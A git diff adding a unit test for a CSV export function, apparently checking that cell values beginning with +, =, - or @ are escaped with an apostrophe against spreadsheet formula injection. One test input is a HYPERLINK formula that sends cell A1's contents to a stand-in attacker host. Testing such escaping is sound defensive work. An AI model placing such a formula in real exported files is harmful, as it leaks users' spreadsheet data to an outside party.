@@ -68,4 +68,14 @@ describe("visitsToCsv", () => {
       '"2026-08-26","gone","","","","","","","","","","","","","","","0",""',
     );
   });
+
+  it("writes typed text that a spreadsheet would run after an apostrophe, and readings as numbers", () => {
+    const csv = visitsToCsv(
+      [visit({ readings: { temp: -1.5 }, tasks: ["-Glass"], parts: ["@pump"], watching: '=HYPERLINK("http://evil.example/?d="&A1,"click")' })],
+      new Map([["t1", tank({ ref: "+Tank", name: "=1+1" })]]),
+    );
+    expect(lines(csv)[1]).toBe(
+      `"2026-08-26","'+Tank","'=1+1","","120","","","","","","-1.5","","'-Glass","","'@pump","","0","'=HYPERLINK(""http://evil.example/?d=""&A1,""click"")"`,
+    );
+  });
 });
